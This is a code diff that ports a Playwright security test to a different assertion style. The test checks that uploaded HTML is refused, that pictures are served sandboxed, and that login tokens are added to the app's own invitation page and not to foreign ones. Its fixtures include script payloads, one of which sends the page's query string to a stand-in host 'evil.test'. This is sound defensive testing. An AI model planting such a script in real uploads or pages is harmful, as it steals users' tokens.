@@ -1,10 +1,11 @@
-import assert from 'node:assert/strict'
-import type { Page } from 'playwright-core'
+import type { Page } from '@playwright/test'
 import { readSettings, siteOrigins } from '../src/app/config'
 import { escape } from '../src/common/escape'
 import { fixtureUser } from '../sandbox/handlers/user'
 import { loadEnv } from '../sandbox/env'
-import { loadApp, signIn, test, topRoute, until, type E2E } from './kit'
+import { expect, expectTop, loadApp, signIn, test } from './kit'
+
+type Address = (route: string, rawQuery?: string) => string
 
 const s = readSettings(loadEnv())
 const user = fixtureUser('withMobile')
@@ -25,11 +26,11 @@ function upload(page: Page, file: { body: string | null; type: string; name: str
 }
 
 /** The address the invitation page's web view was given, opened by a launch link with `webUrl`. */
-async function invitationAddress(page: Page, address: E2E['address'], webUrl: string): Promise<string | null> {
+async function invitationAddress(page: Page, address: Address, webUrl: string): Promise<string | null> {
   await loadApp(page, address('pages/web-view/share', 'webUrl=' + escape(webUrl)))
-  await until('the invitation page', () => topRoute(page), 'pages/web-view/share')
+  await expectTop(page, 'pages/web-view/share', 'the invitation page')
   const frame = page.locator('[data-childview="share.html"] .mv-webframe')
-  await frame.waitFor()
+  await expect(frame).toHaveAttribute('data-web-url', /./)
   return frame.getAttribute('data-web-url')
 }
 
@@ -41,7 +42,7 @@ test('the token road: uploaded pages are refused, pictures come from the picture
   })
   await loadApp(page, address('pages/index/index'))
   const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
-  assert.match(policy ?? '', /script-src 'self';/)
+  expect(policy ?? '').toMatch(/script-src 'self';/)
 
   for (const f of [
     { body: '<!doctype html><script>fetch("//evil.test/?"+location.search)</script>', type: 'text/html', name: 'steal.html' },
@@ -49,34 +50,34 @@ test('the token road: uploaded pages are refused, pictures come from the picture
     { body: '<!doctype html><script>alert(1)</script>', type: 'image/png', name: 'steal.png' },
   ]) {
     const { status, reply } = await upload(page, f)
-    assert.equal(status, 200, f.name)
-    assert.equal(reply.ret, 0, f.name)
-    assert.ok(reply.msg, f.name)
+    expect(status, f.name).toBe(200)
+    expect(reply.ret, f.name).toBe(0)
+    expect(reply.msg, f.name).toBeTruthy()
   }
   const picture = await upload(page, { body: null, type: 'image/png', name: 'logo.png' })
-  assert.equal(picture.reply.ret, 1)
+  expect(picture.reply.ret).toBe(1)
   const file = picture.reply.data!.file
-  assert.ok(file.startsWith(s.pictureSite + '/uploads/'), file)
+  expect(file.startsWith(s.pictureSite + '/uploads/'), file).toBe(true)
 
   const viewer = await page.context().newPage()
   const served = await viewer.goto(file)
-  assert.equal(served?.status(), 200)
-  assert.equal(served?.headers()['content-type'], 'image/png')
-  assert.equal(served?.headers()['x-content-type-options'], 'nosniff')
-  assert.equal(served?.headers()['content-security-policy'], 'sandbox')
+  expect(served?.status()).toBe(200)
+  expect(served?.headers()['content-type']).toBe('image/png')
+  expect(served?.headers()['x-content-type-options']).toBe('nosniff')
+  expect(served?.headers()['content-security-policy']).toBe('sandbox')
   await viewer.close()
 
   // The road itself: a launch link naming the invitation page with a foreign webUrl.
   for (const foreign of [s.apiBase + 'uploads/steal.html', file]) {
-    assert.equal(await invitationAddress(page, address, foreign), foreign, 'no token on ' + foreign)
+    expect(await invitationAddress(page, address, foreign), 'no token on ' + foreign).toBe(foreign)
   }
   violations.length = 0
   const own = s.mobileSite + '/honor/invite?sc=invite&close=share'
-  assert.equal(await invitationAddress(page, address, own), own + '&token=' + token)
+  expect(await invitationAddress(page, address, own)).toBe(own + '&token=' + token)
   const frame = page.locator('[data-childview="share.html"] iframe')
-  await frame.waitFor()
-  assert.ok(siteOrigins(s).includes(new URL((await frame.getAttribute('src')) ?? '').origin))
-  await page.frameLocator('[data-childview="share.html"] iframe').locator('[data-page="honor-invite"]').waitFor()
-  assert.deepEqual(violations, [], 'the own page loads within the policy')
+  await expect(frame).toHaveAttribute('src', /./)
+  expect(siteOrigins(s)).toContain(new URL((await frame.getAttribute('src')) ?? '').origin)
+  await expect(page.frameLocator('[data-childview="share.html"] iframe').locator('[data-page="honor-invite"]')).toBeVisible()
+  expect(violations, 'the own page loads within the policy').toEqual([])
   await shot('security-invitation-own-site')
 })
